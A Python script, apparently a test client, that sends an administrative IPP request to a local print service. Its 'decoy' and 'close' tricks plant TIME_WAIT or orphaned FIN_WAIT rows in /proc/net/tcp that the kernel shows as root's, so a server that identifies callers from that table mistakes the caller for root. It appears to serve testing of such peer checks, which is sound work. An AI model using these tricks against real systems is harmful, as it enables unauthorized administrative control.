"""One administrative IPP request to the app from a chosen loopback address,
optionally dressed up so that the kernel's table of TCP connections holds a
row that looks like the client's but belongs to no live socket.

  app_peer-client.py SERVER PORT CLIENT TRICK [DECOY] -- OPERATION

SERVER, CLIENT, DECOY: addresses (IPv6 ones may be IPv4-mapped, ::ffff:...,
for an IPv6 socket holding an IPv4 connection). OPERATION: "pause" or
"location=TEXT". TRICK:
  none   a plain connection from CLIENT (port chosen by the kernel)
  decoy  first a connection from CLIENT:P to DECOY:PORT -- a listener of our
         own when DECOY:PORT is free, the server itself when it listens
         there -- closed by us first, so that it lingers as a TIME_WAIT row
         the kernel shows as root's; then the request from CLIENT:P (bound
         again with SO_REUSEADDR) to SERVER:PORT, once the table lists the
         TIME_WAIT row before the live one (the port is chosen again until
         it does: the table is readable by every user)
  close  the request from CLIENT, corked, then our end closed: the request
         and our FIN leave together, and the orphaned socket is a closing
         row (FIN_WAIT1, then a FIN_WAIT2 one the kernel shows as root's)
         while the server works on the request

Prints one line: "answer HTTP-STATUS IPP-STATUS" (IPP status in hex, "-"
when there is none), or "sent" for close. Exits 2 when the trick could not
be set up.
"""
import socket
import struct
import sys
import time


def family_of(address):
    return socket.AF_INET6 if ":" in address else socket.AF_INET


def table_of(address):
    return "/proc/net/tcp6" if ":" in address else "/proc/net/tcp"


def hex_of(address):
    """An address as /proc/net/tcp{,6} prints it."""
    packed = socket.inet_pton(family_of(address), address)
    words = struct.unpack("=%dI" % (len(packed) // 4), packed)
    return "".join("%08X" % w for w in words)


def rows(address, port, server_port):
    """The table's rows whose local end is ADDRESS:PORT and remote port
    SERVER_PORT, in table order: (remote address hex, state hex)."""
    local = "%s:%04X" % (hex_of(address), port)
    found = []
    with open(table_of(address)) as table:
        next(table)
        for line in table:
            words = line.split()
            remote_hex, remote_port = words[2].split(":")
            if words[1] == local and int(remote_port, 16) == server_port:
                found.append((remote_hex, words[3]))
    return found


def wait_rows(what, seconds=5):
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        got = what()
        if got:
            return got
        time.sleep(0.01)
    return None


def ipp_request(operation, server, port):
    host = "[%s]" % server if ":" in server else server
    uri = "ipp://%s:%d/ipp/print/vk208" % (host, port)

    def attr(tag, name, value):
        return struct.pack(">BH", tag, len(name)) + name.encode() + struct.pack(">H", len(value)) + value.encode()

    body = struct.pack(">BBHI", 2, 0, 0x10 if operation == "pause" else 0x13, 1) + b"\x01"
    body += attr(0x47, "attributes-charset", "utf-8")
    body += attr(0x48, "attributes-natural-language", "en")
    body += attr(0x45, "printer-uri", uri)
    # What the request claims of its user must not count.
    body += attr(0x42, "requesting-user-name", "root")
    if operation.startswith("location="):
        body += b"\x04" + attr(0x41, "printer-location", operation[len("location="):])
    body += b"\x03"
    head = "POST /ipp/print/vk208 HTTP/1.1\r\nHost: %s:%d\r\nContent-Type: application/ipp\r\nContent-Length: %d\r\n\r\n"
    return (head % (host, port, len(body))).encode() + body


def answer(sock):
    sock.settimeout(30)
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = sock.recv(65536)
        if not chunk:
            break
        data += chunk
    head, _, rest = data.partition(b"\r\n\r\n")
    lines = head.decode("latin-1").split("\r\n")
    status = lines[0].split()[1] if lines and len(lines[0].split()) > 1 else "none"
    length = 0
    is_ipp = False
    for line in lines[1:]:
        name, _, value = line.partition(":")
        if name.strip().lower() == "content-length":
            length = int(value)
        if name.strip().lower() == "content-type":
            is_ipp = value.strip().startswith("application/ipp")
    while len(rest) < min(length, 4):
        chunk = sock.recv(65536)
        if not chunk:
            break
        rest += chunk
    ipp = "%04x" % struct.unpack(">H", rest[2:4])[0] if is_ipp and len(rest) >= 4 else "-"
    return "answer %s %s" % (status, ipp)


def bound(client, port, reuse):
    sock = socket.socket(family_of(client), socket.SOCK_STREAM)
    if reuse:
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    sock.bind((client, port))
    return sock


def decoy_connection(server, port, client, decoy):
    """A socket from CLIENT:P to SERVER:PORT while a TIME_WAIT row from
    CLIENT:P to DECOY:PORT is listed before it."""
    listener = socket.socket(family_of(decoy), socket.SOCK_STREAM)
    try:
        listener.bind((decoy, port))
        listener.listen(8)
    except OSError:
        listener.close()
        listener = None  # the server listens there itself
    decoy_hex = hex_of(decoy)
    try:
        for _ in range(40):
            first = bound(client, 0, True)
            p = first.getsockname()[1]
            first.connect((decoy, port))
            if listener:
                accepted, _ = listener.accept()
            first.close()  # we close first: ours is the end that lingers
            if listener:
                accepted.close()
            if not wait_rows(lambda: [r for r in rows(client, p, port) if r == (decoy_hex, "06")]):
                continue
            live = bound(client, p, True)
            live.connect((server, port))
            listed = wait_rows(lambda: [r for r in rows(client, p, port) if r[1] == "01"] and rows(client, p, port))
            if listed and listed[0] == (decoy_hex, "06"):
                return live
            live.close()
        return None
    finally:
        if listener:
            listener.close()


def main():
    args = sys.argv[1:]
    split = args.index("--")
    server, port, client, trick = args[:4]
    decoy = args[4] if split > 4 else None
    operation = args[split + 1]
    port = int(port)
    request = ipp_request(operation, server, port)
    if trick == "decoy":
        sock = decoy_connection(server, port, client, decoy)
        if not sock:
            print("the TIME_WAIT row could not be put before the live one")
            return 2
    else:
        sock = bound(client, 0, False)
        sock.connect((server, port))
    if trick == "close":
        # Held back until the close, so that the request and our FIN leave
        # together and our end is closing before the server reads a byte.
        sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_CORK, 1)
    sock.sendall(request)
    if trick == "close":
        sock.close()
        # The server works on the request after our end is gone.
        time.sleep(0.5)
        print("sent")
        return 0
    print(answer(sock))
    sock.close()
    return 0


sys.exit(main())
